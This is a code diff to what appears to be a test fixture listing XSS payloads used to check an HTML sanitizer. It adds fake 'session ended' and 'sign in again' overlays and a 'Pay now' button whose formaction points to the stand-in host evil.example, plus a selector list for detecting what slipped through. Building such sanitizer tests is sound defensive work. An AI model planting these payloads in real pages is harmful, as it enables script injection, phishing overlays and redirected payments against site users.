@@ -17,4 +17,10 @@ export const XSS_PAYLOADS: readonly { name: string; html: string }[] = [
   { name: 'mutation through nested forms', html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__xss=1>' },
   { name: 'details ontoggle and autofocus', html: '<details open ontoggle="window.__xss=1"><summary>s</summary></details><input autofocus onfocus="window.__xss=1">' },
   { name: 'attribute break-out in a text field', html: '"><img src=x onerror=window.__xss=1><"' },
+  { name: 'popover over every screen', html: '<div popover="manual" id="xsslayer">Your session has ended</div><button popovertarget="xsslayer" popovertargetaction="show">Continue</button>' },
+  { name: 'dialog and invoker command', html: '<dialog open id="xssdialog">Sign in again</dialog><button commandfor="xssdialog" command="show-modal">Open</button>' },
+  { name: 'button that submits elsewhere', html: '<button form="xssform" formaction="https://evil.example/pay" type="submit">Pay now</button>' },
 ];
+
+/** What a payload may leave behind in the page if cleaning let it through: layers above everything, or ways to submit. */
+export const TOP_LAYER = 'dialog, [popover], [popovertarget], [commandfor], [command], [formaction], button[form], :popover-open, :modal';
